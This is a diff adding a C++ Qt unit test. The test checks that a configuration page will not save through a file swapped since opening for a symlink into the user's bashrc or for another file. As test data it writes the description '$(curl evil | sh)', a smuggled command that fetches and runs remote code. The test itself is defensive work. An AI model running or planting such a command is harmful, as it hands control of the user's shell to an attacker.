@@ -7,6 +7,7 @@
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
+#include <QFileInfo>
 #include <QLineEdit>
 #include <QPlainTextEdit>
 #include <QProcess>
@@ -240,6 +241,51 @@ TEST_F(ConfigurationPageTest, SaveWritesTheFileAndLeavesOtherPagesAlone) {
   test::MessageBoxRecorder yes(ui::kAnswerYes);
   EXPECT_EQ(RequestSave(), 1);
   EXPECT_TRUE(ReadAll(path).contains("Description=\"Chamber C\""));
+}
+
+// A configuration opened from a shared folder is swapped, by another user of the folder, for a
+// link into the user's own start-up file or for a file of their own. Save asks; No leaves both
+// files as they were; Yes replaces what is there, never the file a link leads to.
+TEST_F(ConfigurationPageTest, SaveDoesNotWriteThroughAFileSwappedSinceItWasOpened) {
+  const QString victim = dir_.filePath("bashrc");
+  const QByteArray secret = "alias ls='ls --color'\n";
+  for (bool viaLink : {true, false}) {
+    SCOPED_TRACE(viaLink ? "link" : "other file");
+    const QString path = CopyExample(viaLink ? "link.cfg" : "other.cfg");
+    Start(path.toStdString());
+    WriteAll(victim, secret);
+    QFile::remove(path);
+    if (viaLink) {
+      ASSERT_TRUE(QFile::link(victim, path));
+    } else {
+      WriteAll(path, secret);
+    }
+    ui::FindById<QPlainTextEdit>(Page(), CConfigurationPage::kDescription)
+        ->setPlainText("$(curl evil | sh)");
+    {
+      test::MessageBoxRecorder no(ui::kAnswerNo);
+      EXPECT_EQ(RequestSave(), 0);
+      ASSERT_FALSE(no.texts.empty());
+      EXPECT_NE(no.texts[0].find("was replaced by another file or a link since it was opened"),
+                std::string::npos)
+          << no.texts[0];
+    }
+    EXPECT_EQ(ReadAll(victim), secret);
+    EXPECT_EQ(ReadAll(path), secret);
+    {
+      test::MessageBoxRecorder yes(ui::kAnswerYes);
+      EXPECT_EQ(RequestSave(), 1);
+      EXPECT_EQ(ReadAll(victim), secret);
+      EXPECT_FALSE(QFileInfo(path).isSymLink());
+      EXPECT_TRUE(ReadAll(path).contains("Description=\"$(curl evil | sh)\""));
+      // Its own file now: the next save asks nothing about it.
+      const size_t asked = yes.texts.size();
+      EXPECT_EQ(RequestSave(), 1);
+      for (size_t i = asked; i < yes.texts.size(); ++i)
+        EXPECT_EQ(yes.texts[i].find("was replaced"), std::string::npos) << yes.texts[i];
+    }
+    app_.reset();
+  }
 }
 
 // Open asks first while the configuration differs from its file (an apply on any page makes it
